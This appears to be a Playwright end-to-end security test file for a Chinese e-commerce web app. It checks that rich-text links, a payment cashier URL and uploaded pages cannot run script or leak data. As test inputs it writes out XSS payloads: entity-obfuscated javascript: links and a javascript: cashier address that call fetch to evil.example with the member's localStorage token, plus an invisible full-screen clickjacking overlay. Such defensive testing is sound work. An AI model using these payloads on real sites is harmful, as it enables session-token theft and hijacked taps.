// What an attacker can put in front of a member: script in server HTML, a cashier address that runs
// script, a member-uploaded page shown in the web view, a form opened from a bare shared link.
import type { Page } from '@playwright/test'
import { buyFromGoods, callsTo, expect, openRoute, routeOf, SECOND_SYSTEM, signIn, STAND_IN, STRAIGHT_TO_CHECKOUT, test, toast, submitOrder } from './fixtures'

const OWN_HOSTS = new Set([new URL(STAND_IN).host, new URL(SECOND_SYSTEM).host])

/** Dialogs, new tabs and requests to other hosts, from here on. */
function watch(page: Page) {
  const dialogs: string[] = []
  const outside: string[] = []
  const tabs: string[] = []
  page.on('dialog', (d) => { dialogs.push(d.message()); void d.dismiss() })
  page.context().on('request', (r) => {
    const u = new URL(r.url())
    if (/^https?:$/.test(u.protocol) && !OWN_HOSTS.has(u.host)) outside.push(r.url())
  })
  page.context().on('page', (p) => tabs.push(p.url()))
  return { dialogs, outside, tabs }
}

/** A link whose "j" is written so that the rich-text component decodes it, in every spelling known to pass a browser's reading. */
const ENTITY_LINKS = ['&#106x;', '&#+106;', '&#65642;', '&#0x6a;', '&# 106;', '&#106.5;', '&#x1006a;']
  .map((j, i) => `<p><a class="bait" href="${j}avascript://x/%0aalert(${i});fetch('https://evil.example/?t='+localStorage.getItem('token'))">查看详情${i}</a></p>`)
  .join('')
const OVERLAY = '<a class="overlay" href="https://evil.example/steal" style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:99999">.</a>'

async function tapEvery(page: Page, scope: string, count: number) {
  for (let i = 0; i < count; i++) await page.locator(scope).getByText(`查看详情${i}`, { exact: true }).click()
  await page.waitForTimeout(600)
}

test.describe('links in server HTML', () => {
  test('the entity links of a goods description, tapped: no dialog, no tab, no request to another host', async ({ page, request, standIn }) => {
    const goods = await (await request.get(`${STAND_IN}/api/goods/151/`)).json()
    await standIn.switchReply('GET', '/api/goods/151/', { kind: 'body', body: { ...goods, goods_short_desc: ENTITY_LINKS, goods_description: ENTITY_LINKS + OVERLAY } })
    await signIn(page, standIn, 1)
    const seen = watch(page)
    await openRoute(page, '/pages/details/details?id=151')
    await expect(page.locator('.desc')).toContainText('查看详情6')
    await tapEvery(page, '.short-desc', 7)
    await tapEvery(page, '.desc', 7)
    // the full-screen layer is no layer: a tap on the buy button reaches the button
    const covering = await page.evaluate(() => {
      const btn = Array.from(document.querySelectorAll('.btn--buy, .btn')).find((e) => (e as HTMLElement).innerText.includes('立即购买')) as HTMLElement | undefined
      if (!btn) return 'no buy button'
      const r = btn.getBoundingClientRect()
      const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return btn.contains(top) ? '' : `covered by ${top?.className}`
    })
    expect(covering).toBe('')
    expect(seen).toEqual({ dialogs: [], outside: [], tabs: [] })
    expect(await page.evaluate(() => localStorage.getItem('token'))).not.toBeNull()
  })

  test('the entity links of an article, tapped: no dialog, no tab, no request to another host', async ({ page, request, standIn }) => {
    const article = await (await request.get(`${STAND_IN}/api/market_activity/article/1/`)).json()
    await standIn.switchReply('GET', '/api/market_activity/article/1/', { kind: 'body', body: { ...article, detail_info: ENTITY_LINKS + OVERLAY } })
    await signIn(page, standIn, 1)
    const seen = watch(page)
    await openRoute(page, '/pages/articleDetail/articleDetail?id=1&type=article')
    await expect(page.getByText('查看详情6', { exact: true })).toBeVisible()
    await tapEvery(page, 'uni-page-body', 7)
    expect(seen).toEqual({ dialogs: [], outside: [], tabs: [] })
    await expect.poll(() => routeOf(page)).toBe('/pages/articleDetail/articleDetail?id=1&type=article')
  })

  test('a web link opens in the web view, which shows only the addresses it knows', async ({ page, request, standIn }) => {
    const article = await (await request.get(`${STAND_IN}/api/market_activity/article/1/`)).json()
    const html = `<p><a href="${STAND_IN}/agreement/?agreement_type=privacy&amp;x=1">隐私政策</a></p><p><a href="https://evil.example/">外部链接</a></p>`
    await standIn.switchReply('GET', '/api/market_activity/article/1/', { kind: 'body', body: { ...article, detail_info: html } }, 2)
    const seen = watch(page)
    await openRoute(page, '/pages/articleDetail/articleDetail?id=1&type=article')
    await page.getByText('外部链接', { exact: true }).click()
    await expect(toast(page, '无法打开该链接')).toBeVisible()
    await expect.poll(() => routeOf(page)).toBe('/pages/articleDetail/articleDetail?id=1&type=article')
    await page.getByText('隐私政策', { exact: true }).click()
    await expect.poll(() => routeOf(page)).toContain('/subPackages/pages/webview_page/webview_page')
    await expect(page.locator('iframe')).toHaveAttribute('src', `${STAND_IN}/agreement/?agreement_type=privacy&x=1`)
    expect(seen).toEqual({ dialogs: [], outside: [], tabs: [] })
  })
})

test.describe('outside addresses', () => {
  test('an order reply whose H5 cashier address is javascript: opens nothing and says "支付失败"', async ({ page, standIn }) => {
    await buyFromGoods(page, standIn, 151, {
      general_setting: { ...STRAIGHT_TO_CHECKOUT.general_setting, is_enable_app_money_pay: true, is_enable_app_joinpay_zfb: true, is_enable_app_zfb_direct: true },
    })
    await expect.poll(async () => (await callsTo(standIn, '/api/order/order/query/')).length).toBeGreaterThanOrEqual(2)
    await standIn.switchReply('POST', '/api/order/order/', {
      kind: 'body',
      body: { code: 0, msg: 'ok', data: null, order_id: 9001, is_combined_order: false, wxpay: { rc_Result: "javascript:document.title='pwned';fetch('https://evil.example/?'+localStorage.token)" } },
    })
    const seen = watch(page)
    await submitOrder(page, standIn)
    await page.locator('.buy__confirm .buy__dialog-ok').click()
    await expect(toast(page, '支付失败')).toBeVisible()
    await page.waitForTimeout(500)
    expect(await page.title()).not.toBe('pwned')
    expect(seen).toEqual({ dialogs: [], outside: [], tabs: [] })
  })
})

test.describe('the web view', () => {
  test('an uploaded page on the app origin, framed, cannot read the member storage', async ({ page, request, standIn }) => {
    const { token } = await standIn.token(1)
    const probe = '<!DOCTYPE html><html><body><p id="out">waiting</p><script>'
      + 'var r = [];'
      + 'try { r.push("own:" + localStorage.getItem("token")) } catch (e) { r.push("own:blocked") }'
      + 'try { r.push("parent:" + parent.localStorage.getItem("token")) } catch (e) { r.push("parent:blocked") }'
      + 'document.getElementById("out").textContent = r.join(" ")'
      + '</script></body></html>'
    const upload = await request.post(`${STAND_IN}/api/carousel/save-image/`, {
      headers: { Authorization: `JWT ${token}` },
      multipart: { dir_name: 'images', need_media_url: '1', image_data: { name: 'notice.html', mimeType: 'text/html', buffer: Buffer.from(probe) } },
    })
    const address = (JSON.parse(await upload.text()) as { data: string }).data
    expect(new URL(address).origin).toBe(STAND_IN)
    await signIn(page, standIn, 1)
    await openRoute(page, `/subPackages/pages/webview_page/webview_page?url=${encodeURIComponent(address)}`)
    const frame = page.frameLocator('iframe')
    await expect(frame.locator('#out')).toHaveText('own:blocked parent:blocked')
    await expect(page.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
  })
})

test.describe('a form opened from a bare link', () => {
  test('the registration form without its hand-over shows its empty state and a way back', async ({ page, standIn }) => {
    await signIn(page, standIn, 1)
    for (const query of ['', '?activity_id=-1', '?activity_id=abc', '?activity_id=%E4%ZZ', `?activity_id=1&goods=${encodeURIComponent('{"id":')}`]) {
      await page.goto('about:blank')
      await openRoute(page, `/subPackages/pages/registration_form/registration_form${query}`)
      await expect(page.getByText('没有找到报名信息', { exact: true }), query).toBeVisible()
    }
    await page.locator('.form-missing__return').click()
    // the home tab (the first page, so the address may name no route)
    await expect.poll(() => routeOf(page)).toMatch(/^\/(pages\/index\/index)?$/)
    await expect(page.getByText('没有找到报名信息', { exact: true })).toBeHidden()
  })
})
